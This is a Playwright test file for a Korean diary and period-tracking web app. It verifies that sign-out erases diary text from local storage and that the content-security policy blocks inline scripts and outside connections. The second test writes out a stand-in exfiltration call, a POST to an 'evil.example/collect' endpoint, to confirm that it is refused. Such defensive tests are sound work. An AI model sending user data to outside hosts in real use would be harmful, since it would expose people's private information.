import { identityCheck } from './members';
import { expect, test, type APIRequestContext, type Page } from './fixtures';
import { defaultConfig } from '../server/src/config';

// What the release build keeps of her and what it prints: after sign-out the database file holds
// none of her diary, the console never shows a diary text, and the content-security policy lets
// the app, its database worker and its forecast worker run with no violation.

interface ZelvoWindow {
  __zelvo: {
    nav: { currentRoute: string; toNamed(name: string): Promise<unknown> };
    login(email: string, password: string): Promise<boolean>;
    isSignedIn(): boolean;
    runForecast(r: { period: number; cycle: number; input: string; now: number }): Promise<string>;
  };
  __zelvoDiary: {
    ready(): Promise<void>;
    save(
      date: number,
      t: { emotion?: string; title?: string; content?: string; type?: 'none' | 'period' },
    ): Promise<void>;
    localDiary(): Promise<unknown[]>;
    drain(): Promise<void>;
  };
  __violations: string[];
}

const apiBase = `http://127.0.0.1:${process.env.E2E_API_PORT ?? 8799}`;
const content = '산부인과 검사 결과를 기다리는 중이다';
const title = '혼자만 아는 이야기';
const b64 = (t: string) => Buffer.from(t, 'utf8').toString('base64');
/** Her texts as typed and as the database keeps them (Base64 of UTF-8). */
const needles = [content, title, b64(content), b64(title)];

/** A member of her own for this flow, signed up on the stand-in server. */
async function newMember(request: APIRequestContext): Promise<{ email: string; password: string }> {
  const stamp = `${Date.now()}-${Math.floor(Math.random() * 1e6)}`;
  const member = { email: `privacy-${stamp}@zelvo.test`, password: 'Privacy!2024' };
  const res = await request.post(`${apiBase}/user`, {
    headers: { 'X-Auth-ApiKey': defaultConfig().apiKey },
    data: {
      agreeTerms: ['privacy', 'use'],
      joinRoute: 'android',
      ...member,
      realName: '프라이버시',
      birth: '1992-04-01',
      gender: '0',
      ci: await identityCheck('프라이버시', '1992-04-01'),
    },
  });
  expect(res.status()).toBe(200);
  return member;
}

/** Every console line of the page and of its workers, and every policy violation. */
function watch(page: Page): { lines: string[] } {
  const lines: string[] = [];
  page.on('console', (m) => lines.push(m.text()));
  page.on('worker', (w) => w.on('console', (m) => lines.push(m.text())));
  void page.addInitScript(() => {
    const w = window as unknown as ZelvoWindow;
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      w.__violations.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  return { lines };
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as ZelvoWindow).__violations ?? []);

/**
 * The app's stored files, read byte by byte from a page of the same origin that does not run the
 * app (its database worker is gone, so the files can be opened): which of the texts they hold.
 */
async function textsInStoredFiles(page: Page): Promise<{ files: number; found: string[] }> {
  await page.goto('/favicon.svg');
  let result: { files: number; found: string[] } | undefined;
  await expect
    .poll(
      async () => {
        result = await page.evaluate(async (texts) => {
          const latin1 = new TextDecoder('latin1');
          const wanted = texts.map((t) => latin1.decode(new TextEncoder().encode(t)));
          const found = new Set<string>();
          let files = 0;
          async function walk(dir: FileSystemDirectoryHandle): Promise<void> {
            for await (const handle of (
              dir as unknown as { values(): AsyncIterable<FileSystemHandle> }
            ).values()) {
              if (handle.kind === 'directory') {
                await walk(handle as FileSystemDirectoryHandle);
                continue;
              }
              const file = await (handle as FileSystemFileHandle).getFile();
              files++;
              const bytes = latin1.decode(new Uint8Array(await file.arrayBuffer()));
              wanted.forEach((w, i) => bytes.includes(w) && found.add(texts[i]));
            }
          }
          try {
            await walk(await navigator.storage.getDirectory());
          } catch {
            return undefined; // still held by the closing worker
          }
          return { files, found: [...found] };
        }, needles);
        return result !== undefined;
      },
      { timeout: 15_000 },
    )
    .toBe(true);
  return result!;
}

async function openApp(page: Page): Promise<void> {
  await page.goto('/');
  await page.waitForFunction(() => '__zelvo' in window && '__zelvoDiary' in window);
  await page.evaluate(() => (window as unknown as ZelvoWindow).__zelvoDiary.ready());
}

test('sign-out leaves no diary text in the files, and the release console shows none', async ({
  page,
  request,
}) => {
  test.setTimeout(120_000);
  const { lines } = watch(page);
  const member = await newMember(request);

  await openApp(page);
  expect(
    await page.evaluate(
      ([e, p]) => (window as unknown as ZelvoWindow).__zelvo.login(e, p),
      [member.email, member.password],
    ),
  ).toBe(true);

  // She writes today's diary in the editor, as she would.
  await page.waitForFunction(() =>
    (window as unknown as ZelvoWindow).__zelvo.nav.currentRoute.startsWith('/main'),
  );
  await page.evaluate(
    () => void (window as unknown as ZelvoWindow).__zelvo.nav.toNamed('/room/calendar/write'),
  );
  const editor = page.locator('section:not([aria-hidden="true"])').getByTestId('write-diary');
  await editor.getByRole('textbox').click();
  await editor.getByRole('textbox').pressSequentially(content);
  await page.getByRole('button', { name: '저장' }).click();
  await expect
    .poll(() => page.evaluate(() => (window as unknown as ZelvoWindow).__zelvoDiary.localDiary()))
    .toHaveLength(1);

  // More of her diary: days saved online, one queued while offline and uploaded later.
  for (const date of [20240401, 20240402, 20240403]) {
    await page.evaluate(
      ([d, t, c]) =>
        (window as unknown as ZelvoWindow).__zelvoDiary.save(Number(d), {
          emotion: '😢',
          title: t,
          content: c,
          type: 'period',
        }),
      [String(date), title, content],
    );
  }
  await page.context().setOffline(true);
  await page.evaluate(
    ([t, c]) =>
      (window as unknown as ZelvoWindow).__zelvoDiary.save(20240404, { title: t, content: c }),
    [title, content],
  );
  await page.context().setOffline(false);
  await page.evaluate(() => (window as unknown as ZelvoWindow).__zelvoDiary.drain());
  expect(
    await page.evaluate(() => (window as unknown as ZelvoWindow).__zelvoDiary.localDiary()),
  ).toHaveLength(5);

  // The forecast program runs in its own worker under the policy.
  const forecast = await page.evaluate(() =>
    (window as unknown as ZelvoWindow).__zelvo.runForecast({
      period: 5,
      cycle: 28,
      input: JSON.stringify([1, 2, 3, 4, 5].map((d) => ({ date: `2024040${d}`, type: 'period' }))),
      now: Date.UTC(2024, 3, 10),
    }),
  );
  expect(JSON.parse(forecast)).toBeTruthy();
  expect(await violations(page)).toEqual([]);

  // The file holds her texts while she is signed in: the check below can see them.
  const before = await textsInStoredFiles(page);
  expect(before.files).toBeGreaterThan(0);
  expect(before.found).toContain(b64(content));

  // She signs out: a link to the login page asks, and she confirms.
  await openApp(page);
  await page.goto('/login');
  await page.getByRole('button', { name: '로그아웃', exact: true }).click();
  await expect
    .poll(() => page.evaluate(() => (window as unknown as ZelvoWindow).__zelvo.isSignedIn()))
    .toBe(false);
  await expect
    .poll(() => page.evaluate(() => (window as unknown as ZelvoWindow).__zelvoDiary.localDiary()))
    .toEqual([]);
  // Requests reach the database in order: this one runs after the wipe's compaction.
  await page.evaluate(() => (window as unknown as ZelvoWindow).__zelvoDiary.localDiary());
  expect(await violations(page)).toEqual([]);

  const after = await textsInStoredFiles(page);
  expect(after.files).toBeGreaterThan(0);
  expect(after.found).toEqual([]);

  // Nothing she wrote ever reached the console of the release build.
  const consoleText = lines.join('\n');
  expect(lines.length).toBeGreaterThan(0);
  for (const n of needles) expect(consoleText).not.toContain(n);
  expect(consoleText).not.toMatch(/Content Security Policy|Refused to/);
});

test('the policy refuses inline script and connections outside the API, and keeps the launch screen styled', async ({
  page,
  policy,
}) => {
  // The refusals this flow provokes are what it shows.
  policy.allow(/script-src|evil\.example/);
  watch(page);
  // The launch screen as the first paint shows it, before any script of the app runs.
  await page.route(/\/assets\/.*\.js$/, (route) => route.abort());
  await page.goto('/');
  const launch = page.locator('#root .launch');
  await expect(launch).toHaveCSS('display', 'flex');
  await expect(page.locator('.launch-logo')).toHaveCSS('max-width', '240px');
  await page.screenshot({ path: 'test-results/privacy-launch-screen.png' });
  await page.unroute(/\/assets\/.*\.js$/);

  await openApp(page);
  expect(await violations(page)).toEqual([]);
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__inlineRan = true';
    document.head.append(script);
    let fetched = 'sent';
    try {
      await fetch('https://evil.example/collect', { method: 'POST', body: 'x' });
    } catch {
      fetched = 'refused';
    }
    return { inlineRan: 'inlineRan' in window || '__inlineRan' in window, fetched };
  });
  expect(outcome).toEqual({ inlineRan: false, fetched: 'refused' });
  await expect
    .poll(() => violations(page))
    .toEqual(
      expect.arrayContaining([
        expect.stringMatching(/^script-src/),
        'connect-src https://evil.example/collect',
      ]),
    );
});
